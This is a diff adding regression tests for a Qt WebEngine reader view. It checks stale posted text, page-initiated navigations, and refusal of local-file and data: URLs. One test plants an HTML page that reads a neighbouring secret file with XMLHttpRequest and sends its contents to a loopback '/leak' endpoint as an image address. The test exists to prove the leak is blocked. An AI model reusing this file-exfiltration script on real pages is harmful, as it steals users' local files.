@@ -3,14 +3,17 @@
 #include <QSignalSpy>
 #include <atomic>
 #include <condition_variable>
+#include <fstream>
 #include <mutex>
 
 #include "LinkCatcher.h"
+#include "RecordingOpener.h"
 #include "ReaderWebEngineSupport.h"
 #include "reader/ReaderPageBuilder.h"
 #include "reader/ReaderView.h"
 #include "reader/ReaderViewMouseDelegate.h"
 #include "support/LoopbackServer.h"
+#include "support/TempDir.h"
 #include "window/ProgressView.h"
 
 namespace tallowmere {
@@ -58,6 +61,26 @@ protected:
                 "</script></body></html>",
                 "text/html");
         });
+        server.server().Get("/leak", [this](const httplib::Request& req, httplib::Response& res) {
+            std::lock_guard lock(mutex);
+            leaks.push_back(req.get_param_value("data"));
+            res.set_content("", "image/png");
+        });
+        server.server().Get("/navigating", [this](const httplib::Request&, httplib::Response& res) {
+            // Once loaded, leaves by itself for another address, as a link and as a window.
+            res.set_content("<html><body><a id='story' href='https://example.com/story'>story</a><script>"
+                            "addEventListener('load', function () { setTimeout(function () {"
+                            "window.open('" + server.url("/popup?data=window") + "');"
+                            "location.href = '" + server.url("/landing?data=script") + "';"
+                            "document.title = 'navigated'; }, 0); });"
+                            "</script></body></html>",
+                            "text/html");
+        });
+        server.server().Get("/slow-article", [this](const httplib::Request&, httplib::Response& res) {
+            std::unique_lock lock(mutex);
+            released.wait_for(lock, std::chrono::seconds(20), [this] { return release; });
+            res.set_content(kArticlePage, "text/html");
+        });
         server.server().Get("/slow", [this](const httplib::Request&, httplib::Response& res) {
             std::unique_lock lock(mutex);
             released.wait_for(lock, std::chrono::seconds(20), [this] { return release; });
@@ -87,11 +110,17 @@ protected:
         return page;
     }
 
+    std::vector<std::string> leakedData() {
+        std::lock_guard lock(mutex);
+        return leaks;
+    }
+
     test::LoopbackServer server;
     ReaderView view;
     std::mutex mutex;
     std::condition_variable released;
     bool release = false;
+    std::vector<std::string> leaks;
 };
 
 TEST_F(ReaderViewTest, MessagesReachTheDelegateByNameWithStringBodiesOnly) {
@@ -134,7 +163,7 @@ TEST_F(ReaderViewTest, PageScriptsDoNotRunButOursDo) {
 TEST_F(ReaderViewTest, ScriptsAreReinstalledOnlyWhenTheModeChanges) {
     const int initial = view.scriptInstallCount();
     EXPECT_EQ(view.installedScriptNames(),
-              QStringList({"QWebChannelJS", "MessageShimJS", "ContextMenuHandlerJS", "EditableFocusJS", "LinksMouseoverJS", "FullArticleJS", "iTunesJS"}));
+              QStringList({"QWebChannelJS", "LoadTagJS", "MessageShimJS", "ContextMenuHandlerJS", "EditableFocusJS", "LinksMouseoverJS", "FullArticleJS", "iTunesJS"}));
     ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage("a"), false); }));
     ASSERT_TRUE(loadAndWait([&] { view.loadHTML(builtPage("b"), false); }));
     EXPECT_EQ(view.scriptInstallCount(), initial);
@@ -143,7 +172,7 @@ TEST_F(ReaderViewTest, ScriptsAreReinstalledOnlyWhenTheModeChanges) {
     view.load(url("/article"), true, std::chrono::seconds(10));
     EXPECT_EQ(view.scriptInstallCount(), initial + 1);
     EXPECT_EQ(view.installedScriptNames(),
-              QStringList({"QWebChannelJS", "MessageShimJS", "ContextMenuHandlerJS", "EditableFocusJS", "ReadabilityJS", "ReadableArticleJS", "iTunesJS"}));
+              QStringList({"QWebChannelJS", "LoadTagJS", "MessageShimJS", "ContextMenuHandlerJS", "EditableFocusJS", "ReadabilityJS", "ReadableArticleJS", "iTunesJS"}));
     // The hidden readable load hands over the article's text, and stays hidden.
     ASSERT_TRUE(waitUntil([&] { return !delegate.readable.empty(); }, 30000));
     ASSERT_TRUE(delegate.readable.front());
@@ -169,6 +198,26 @@ TEST_F(ReaderViewTest, APagesOwnScriptCannotPostReadableText) {
     EXPECT_NE(delegate.readable.front().value_or("forged"), "forged");
 }
 
+TEST_F(ReaderViewTest, TextPostedByAnEarlierPageIsNotTakenForTheNextLoads) {
+    Delegate delegate;
+    view.setDelegate(&delegate);
+    view.load(url("/article"), true, std::chrono::seconds(10));
+    ASSERT_TRUE(waitUntil([&] { return delegate.readable.size() == 1; }, 30000));
+    // The next page is on its way; the earlier one is still shown and posts again.
+    view.load(url("/slow-article"), true, std::chrono::seconds(20));
+    evaluate(view.webView()->page(), "tallowmere.post('readableArticle', 'text of the earlier page')",
+             QWebEngineScript::ApplicationWorld);
+    {
+        std::lock_guard lock(mutex);
+        release = true;
+    }
+    released.notify_all();
+    ASSERT_TRUE(waitUntil([&] { return delegate.readable.size() == 2; }, 30000));
+    EXPECT_EQ(delegate.readable[1].value_or("none").find("earlier page"), std::string::npos);
+    EXPECT_NE(delegate.readable[1].value_or("none").find("two hundred years"), std::string::npos)
+        << delegate.readable[1].value_or("none");
+}
+
 TEST_F(ReaderViewTest, ClickedLinksOpenOutsideByScheme) {
     test::LinkCatcher catcher;
     const std::string page = builtPage(
@@ -192,6 +241,46 @@ TEST_F(ReaderViewTest, ClickedLinksOpenOutsideByScheme) {
     EXPECT_EQ(catcher.opened, QStringList({"https://example.com/story", "mailto:editor@example.com",
                                            "feed://example.com/rss", "http://example.org/new"}));
     EXPECT_EQ(view.webView()->page()->url(), shown);
+}
+
+TEST_F(ReaderViewTest, APagesOwnNavigationsOpenNothingOutsideButAClickDoes) {
+    test::RecordingOpener& opener = test::RecordingOpener::shared();
+    view.load(url("/navigating"), false, std::chrono::seconds(10));
+    ASSERT_TRUE(waitUntil([&] { return view.webView()->page()->title() == "navigated"; }, 30000));
+    // The page stays; only the user's click goes to the desktop.
+    ASSERT_TRUE(waitUntil([&] { return !view.webView()->isHidden(); }));
+    ASSERT_TRUE(test::clickElement(view.webView(), "story"));
+    ASSERT_TRUE(waitUntil([&] { return opener.opened().contains("https://example.com/story"); }, 15000))
+        << opener.opened().join(' ').toStdString();
+    EXPECT_EQ(opener.opened(), QStringList({"https://example.com/story"}));
+    EXPECT_EQ(view.webView()->page()->url(), url("/navigating"));
+}
+
+TEST_F(ReaderViewTest, LocalFilesAndPagesCarriedInTheirAddressAreNotShown) {
+    test::TempDir folder;
+    {
+        std::ofstream secret(folder.path() / "secret.txt");
+        secret << "local-secret";
+        // Reads a file beside it and hands it to a server, as a picture's address.
+        std::ofstream page(folder.path() / "page.html");
+        page << "<html><body><script>var x = new XMLHttpRequest(); var text = 'unread';"
+                "try { x.open('GET', 'secret.txt', false); x.send(); text = x.responseText; } catch (e) {}"
+                "document.write('<img src=\"" << server.url("/leak") << "?data=' + encodeURIComponent(text) + '\">');"
+                "</script></body></html>";
+    }
+    const QUrl file = QUrl::fromLocalFile(QString::fromStdString((folder.path() / "page.html").string()));
+    const QUrl inline_(QString::fromStdString("data:text/html,<img src='" + server.url("/leak") + "?data=inline'>"));
+    for (const QUrl& address : {file, inline_}) {
+        QSignalSpy ended(&view, &ReaderView::loadEnded);
+        view.load(address, false, std::chrono::seconds(10));
+        // Shown or refused, the load ends; then a web page loads as before.
+        EXPECT_TRUE(waitUntil([&] { return ended.count() > 0; }, 15000)) << address.toString().toStdString();
+        EXPECT_NE(evaluate(view.webView()->page(), "location.href").toString(), address.toString(QUrl::FullyEncoded));
+        EXPECT_FALSE(evaluate(view.webView()->page(), "document.documentElement.outerHTML").toString().contains("data="))
+            << address.toString().toStdString();
+        ASSERT_TRUE(loadAndWait([&] { view.load(url("/article"), false, std::chrono::seconds(10)); }));
+        EXPECT_EQ(leakedData(), std::vector<std::string>()) << address.toString().toStdString();
+    }
 }
 
 TEST_F(ReaderViewTest, ProgressBarFollowsLoadsWithItsDelay) {
